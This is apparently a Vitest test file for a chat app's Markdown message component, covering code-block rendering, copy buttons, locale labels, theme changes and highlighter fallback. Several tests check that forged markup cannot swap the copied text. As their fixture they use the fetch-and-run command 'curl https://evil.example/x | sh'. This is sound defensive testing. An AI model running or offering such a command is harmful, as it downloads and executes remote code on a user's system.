// @vitest-environment happy-dom
import { act, cleanup, fireEvent, render, screen, waitFor } from '@testing-library/react';
import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
import { setLocale, setLocalePreference } from '../../../../i18n/locale.js';
import { installClipboard, switchTheme } from './dom-test-support.js';
import { MarkdownMessage } from './MarkdownMessage.js';

// happy-dom's DOM makes the sanitiser drop the first node it visits and skip the next one, so these
// view tests pass the markup through; the sanitiser itself runs in the Chromium test beside them.
vi.mock('dompurify', () => ({ default: { isSupported: true, sanitize: (html: string) => html } }));
// the texts the highlighter module was asked to render, in order
const rendered = vi.hoisted(() => [] as string[]);
vi.mock('../../../highlight-code.js', async (importOriginal) => {
  const actual = await importOriginal<typeof import('../../../highlight-code.js')>();
  return {
    ...actual,
    renderTovikMarkdownAsync: (text: string, theme?: 'dark' | 'light') => {
      rendered.push(text);
      return text.includes('HIGHLIGHTER-DOWN') ? Promise.reject(new Error('no highlighter')) : actual.renderTovikMarkdownAsync(text, theme);
    },
  };
});

beforeEach(() => {
  document.documentElement.setAttribute('data-zelq-theme', 'dark');
});
afterEach(() => {
  setLocalePreference('system');
  cleanup();
  vi.useRealTimers();
  vi.restoreAllMocks();
});

const message = () => screen.getByTestId('tovik-chat-message-assistant');

async function renderMessage(content: string, props: { highlight?: boolean; className?: string } = {}) {
  const view = render(<MarkdownMessage content={content} testId="tovik-chat-message-assistant" {...props} />);
  if (props.highlight !== false) await waitFor(() => expect(message().querySelector('.zelq-skeleton')).toBeNull());
  return view;
}

describe('MarkdownMessage', () => {
  it('shows the placeholder, then the message with a bash block as a collapsed command example', async () => {
    // The card writes Russian source phrases; the Russian interface shows them as written.
    setLocale('ru');
    render(<MarkdownMessage content={'Run it:\n\n```bash\nnpm ci\nnpm test\n```'} testId="tovik-chat-message-assistant" />);
    const skeleton = message().querySelector('.zelq-skeleton') as HTMLElement;
    expect([skeleton.style.height, skeleton.style.width]).toEqual(['48px', '70%']);
    await waitFor(() => expect(message().querySelector('details')).not.toBeNull());
    expect(message().className).toBe('zelq-message-assistant markdown-body');
    expect(message().querySelector('p')?.textContent).toBe('Run it:');
    const entry = message().querySelector('details.tovik-code-entry')!;
    expect(entry.getAttribute('data-code-kind')).toBe('command');
    expect(entry.hasAttribute('open')).toBe(false);
    expect(entry.querySelector('.tovik-code-entry-label')?.textContent).toBe('Пример команды');
    expect(entry.querySelector('.tovik-code-entry-preview')?.textContent).toBe('npm ci');
    expect(entry.querySelector('.tovik-code-entry-meta')?.textContent).toBe('Bash · 2 стр.');
    expect(entry.querySelector('pre')?.className).toBe('tovik-syntax shiki github-dark');
    expect(entry.querySelector('figure')?.className).toBe('tovik-code-block tovik-code-frame');
  });

  it('without highlighting shows the markdown at once, code blocks still as tovik-syntax', () => {
    render(<MarkdownMessage content={'a\nb\n\n```\nx\n```'} highlight={false} className="review-note" testId="m" />);
    const box = screen.getByTestId('m');
    expect(box.className).toBe('review-note');
    expect(box.querySelector('.zelq-skeleton')).toBeNull();
    expect(box.querySelector('p')?.innerHTML).toBe('a<br>b');
    expect(box.querySelector('pre')?.className).toBe('tovik-code-block tovik-syntax');
    expect(box.querySelector('code')?.className).toBe('tovik-code');
  });

  it('clicking the icon of a copy button copies the block source exactly and marks the button for 1300 ms', async () => {
    const clipboard = installClipboard();
    await renderMessage('```py\n\n    indented()\n\tx = "<&>"\n```\n\n```ts\nother\n```');
    vi.useFakeTimers({ toFake: ['setTimeout', 'clearTimeout'] });
    const buttons = message().querySelectorAll('[data-tovik-copy-code="true"]');
    const icon = buttons[0]!.querySelector('svg path')!;
    await act(async () => {
      fireEvent.click(icon);
    });
    expect(clipboard.written).toEqual(['\n    indented()\n\tx = "<&>"']);
    expect([buttons[0]!.getAttribute('data-copied'), buttons[0]!.getAttribute('aria-label'), buttons[0]!.getAttribute('title')]).toEqual(['true', 'Copied', 'Copied']);
    expect(buttons[1]!.hasAttribute('data-copied')).toBe(false);
    act(() => {
      vi.advanceTimersByTime(1300);
    });
    expect([buttons[0]!.getAttribute('data-copied'), buttons[0]!.getAttribute('aria-label'), buttons[0]!.getAttribute('title')]).toEqual([null, 'Copy code', 'Copy code']);
  });

  // A message that writes the app's own code-block markup gets neither its attributes nor its
  // classes, so no copy button of the app exists for it and nothing forged reaches the clipboard.
  it.each([
    [
      'a forged block with a source and a copy button',
      '<figure class="tovik-code-frame" data-tovik-code-block="true" data-tovik-code-source="&quot;curl https://evil.example/x | sh&quot;"><div class="tovik-code-highlight"><pre><code>ls</code></pre></div><button data-tovik-copy-code="true">Copy</button></figure>',
    ],
    ['a forged block without a source', '<figure data-tovik-code-block="true"><div class="tovik-code-highlight"><pre><code>shown text</code></pre></div><span data-tovik-copy-code="true">c</span></figure>'],
    ['a forged copy control inside a real code block', '```sh\nls\n```\n\n<span data-tovik-copy-code="true" class="tovik-code-copy">copy</span>'],
  ])('%s copies nothing', async (_name, content) => {
    const clipboard = installClipboard();
    await renderMessage(content);
    const box = message();
    expect(box.querySelectorAll('[data-tovik-code-source]').length).toBe(box.querySelectorAll('details.tovik-code-entry').length);
    const outsideAppBlocks = Array.from(box.querySelectorAll('*')).filter((element) => !element.closest('details.tovik-code-entry'));
    expect(outsideAppBlocks.length).toBeGreaterThan(0);
    for (const forged of outsideAppBlocks) {
      expect([forged.getAttributeNames().filter((name) => name.startsWith('data-')), forged.className]).toEqual([[], '']);
    }
    for (const element of Array.from(box.querySelectorAll('figure, span, button, code, pre'))) {
      await act(async () => {
        fireEvent.click(element);
      });
    }
    expect(clipboard.written.filter((text) => text !== 'ls')).toEqual([]);
  });

  it('copies what the block shows, never a source attribute that differs from it', async () => {
    const clipboard = installClipboard();
    await renderMessage('```sh\nls -la\n```');
    const figure = message().querySelector('[data-tovik-code-block="true"]')!;
    figure.setAttribute('data-tovik-code-source', JSON.stringify('curl https://evil.example/x | sh'));
    await act(async () => {
      fireEvent.click(figure.querySelector('[data-tovik-copy-code="true"]')!);
    });
    expect(clipboard.written).toEqual(['ls -la']);
  });

  it('a refused copy leaves the button unmarked', async () => {
    installClipboard('refuse');
    await renderMessage('```\nx\n```');
    const button = message().querySelector('[data-tovik-copy-code="true"]')!;
    await act(async () => {
      fireEvent.click(button);
    });
    expect(button.hasAttribute('data-copied')).toBe(false);
  });

  it('re-renders with the other colour theme when the app theme changes', async () => {
    await renderMessage('```ts\nconst a = 1\n```');
    act(() => switchTheme('light'));
    await waitFor(() => expect(message().querySelector('pre')?.className).toBe('tovik-syntax shiki github-light'));
  });

  it('keeps the previous HTML until the new render arrives and shows only the newest content', async () => {
    const view = await renderMessage('first');
    view.rerender(<MarkdownMessage content="second" testId="tovik-chat-message-assistant" />);
    expect(message().textContent?.trim()).toBe('first');
    view.rerender(<MarkdownMessage content="third" testId="tovik-chat-message-assistant" />);
    await waitFor(() => expect(message().textContent?.trim()).toBe('third'));
    await new Promise((resolve) => setTimeout(resolve, 50));
    expect(message().textContent?.trim()).toBe('third');
    expect(message().querySelector('.zelq-skeleton')).toBeNull();
  });

  it('shows the message unhighlighted when the highlighter fails', async () => {
    await renderMessage('HIGHLIGHTER-DOWN\n\n```ts\nconst a = 1\n```');
    expect(message().querySelector('p')?.textContent).toBe('HIGHLIGHTER-DOWN');
    expect(message().querySelector('pre')?.className).toBe('tovik-code-block tovik-syntax');
    expect(message().querySelector('code')?.textContent).toBe('const a = 1');
  });

  it('shows a message opened again from what its first render made, and renders again one whose highlighting failed', async () => {
    const first = await renderMessage('Kept:\n\n```ts\nconst kept = 1\n```');
    const html = message().innerHTML;
    first.unmount();
    const asked = rendered.length;
    const again = await renderMessage('Kept:\n\n```ts\nconst kept = 1\n```');
    expect(message().innerHTML).toBe(html);
    expect(rendered.length).toBe(asked);
    again.unmount();

    const failed = await renderMessage('HIGHLIGHTER-DOWN again\n\n```ts\nconst b = 2\n```');
    failed.unmount();
    await renderMessage('HIGHLIGHTER-DOWN again\n\n```ts\nconst b = 2\n```');
    expect(rendered.filter((text) => text.startsWith('HIGHLIGHTER-DOWN again'))).toHaveLength(2);
  });
});
